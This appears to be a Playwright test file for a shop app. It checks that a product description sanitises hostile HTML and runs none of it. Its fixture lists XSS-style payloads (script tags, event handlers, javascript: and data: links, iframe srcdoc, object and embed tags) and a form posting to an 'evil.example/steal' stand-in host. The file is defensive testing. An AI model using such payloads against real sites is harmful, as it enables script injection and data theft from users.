import {
  HARBOUR_PRINT,
  openProductFromSearch,
  productPage,
  serveShop,
  shopProduct,
  testShop,
} from '../drivers/shop';
import { currentPage, expect, openApp, screenshot, settled, test } from '../fixtures';

// Each payload would set a flag on the window if it ran.
const HOSTILE = `
  <h1>Harbour light print</h1>
  <h3>Printed on cotton paper</h3>
  <p>Ships rolled in a tube.</p>
  <script>window.__ran = (window.__ran || []).concat('script')</script>
  <img src="https://cdn.shop.example/missing.jpg" onerror="window.__ran = (window.__ran || []).concat('onerror')">
  <p onclick="window.__ran = (window.__ran || []).concat('onclick')">Tap here</p>
  <a href="javascript:window.__ran = (window.__ran || []).concat('javascript')">a script link</a>
  <a href="data:text/html,<script>alert(1)</script>">a data link</a>
  <a href="https://harbour-prints.example/about">about the printer</a>
  <iframe srcdoc="<script>parent.__ran = (parent.__ran || []).concat('iframe')</script>"></iframe>
  <form action="https://evil.example/steal"><input name="q"><button>Send</button></form>
  <object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">
  <style>body { background: red !important; } * { visibility: hidden !important; }</style>
  <div style="position: fixed; inset: 0; background: rgba(255, 0, 0, 0.8); z-index: 99999">cover</div>
`;

test.describe("the product's description", () => {
  test('hostile HTML renders its text and runs nothing, inside its own box', async ({ page, outside }) => {
    const standIn = testShop();
    standIn.put(
      shopProduct({ id: HARBOUR_PRINT.productId, title: HARBOUR_PRINT.title, descriptionHtml: HOSTILE }),
    );
    serveShop(outside, standIn);
    await openApp(page);
    await openProductFromSearch(page, 'print', HARBOUR_PRINT.title);
    const p = productPage(page);
    await p.expectLoaded(HARBOUR_PRINT.title);
    const root = p.description;
    await expect(root.getByText('Ships rolled in a tube.')).toBeVisible();
    // The fixed box covers the description (and only it): the taps go to the elements themselves.
    for (const text of ['Tap here', 'a script link', 'a data link'])
      await root.getByText(text).dispatchEvent('click');
    expect(await page.evaluate(() => (window as { __ran?: string[] }).__ran ?? [])).toEqual([]);
    for (const tag of [
      'script',
      'iframe',
      'form',
      'input',
      'object',
      'embed',
      'style:not([data-app-sheet])',
    ]) {
      await expect(root.locator(tag)).toHaveCount(0);
    }
    expect(await root.locator('[onerror], [onclick]').count()).toBe(0);
    // The page around it keeps its own look; the fixed box stays inside the description.
    await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
    await expect(p.title).toBeVisible();
    const host = (await root.boundingBox())!;
    const cover = (await root.getByText('cover', { exact: true }).boundingBox())!;
    expect(cover.y).toBeGreaterThanOrEqual(host.y - 1);
    expect(cover.height).toBeLessThanOrEqual(host.height + 1);
    // Headings take the description's own styles.
    await expect(root.locator('h1')).toHaveCSS('font-size', '20px');
    await expect(root.locator('h3')).toHaveCSS('color', 'rgba(0, 0, 0, 0.55)');
    expect(outside.requests.filter((r) => r.url.includes('evil.example'))).toEqual([]);
    await root.scrollIntoViewIfNeeded();
    await settled(page);
    await screenshot(page, 'product-description-hostile');
  });

  test('a web link opens outside the app; the product page stays', async ({ page, outside }) => {
    const standIn = testShop();
    const descriptionHtml = HOSTILE.replace(/<div style="position: fixed.*<\/div>/, '');
    standIn.put(shopProduct({ id: HARBOUR_PRINT.productId, title: HARBOUR_PRINT.title, descriptionHtml }));
    serveShop(outside, standIn);
    await openApp(page);
    await openProductFromSearch(page, 'print', HARBOUR_PRINT.title);
    const p = productPage(page);
    await p.expectLoaded(HARBOUR_PRINT.title);
    await page
      .context()
      .route('https://harbour-prints.example/**', (route) => route.fulfill({ body: 'printer' }));
    const popup = page.waitForEvent('popup');
    await p.description.getByText('about the printer').click();
    expect((await popup).url()).toBe('https://harbour-prints.example/about');
    await expect(currentPage(page).locator('[data-part="product-page"]')).toBeVisible();
    expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1/);
    // A link that is no web or mail address does nothing at all.
    await p.description.getByText('a script link').click();
    await p.description.getByText('a data link').click();
    await expect(currentPage(page).locator('[data-part="product-page"]')).toBeVisible();
    expect(page.context().pages()).toHaveLength(2);
  });
});
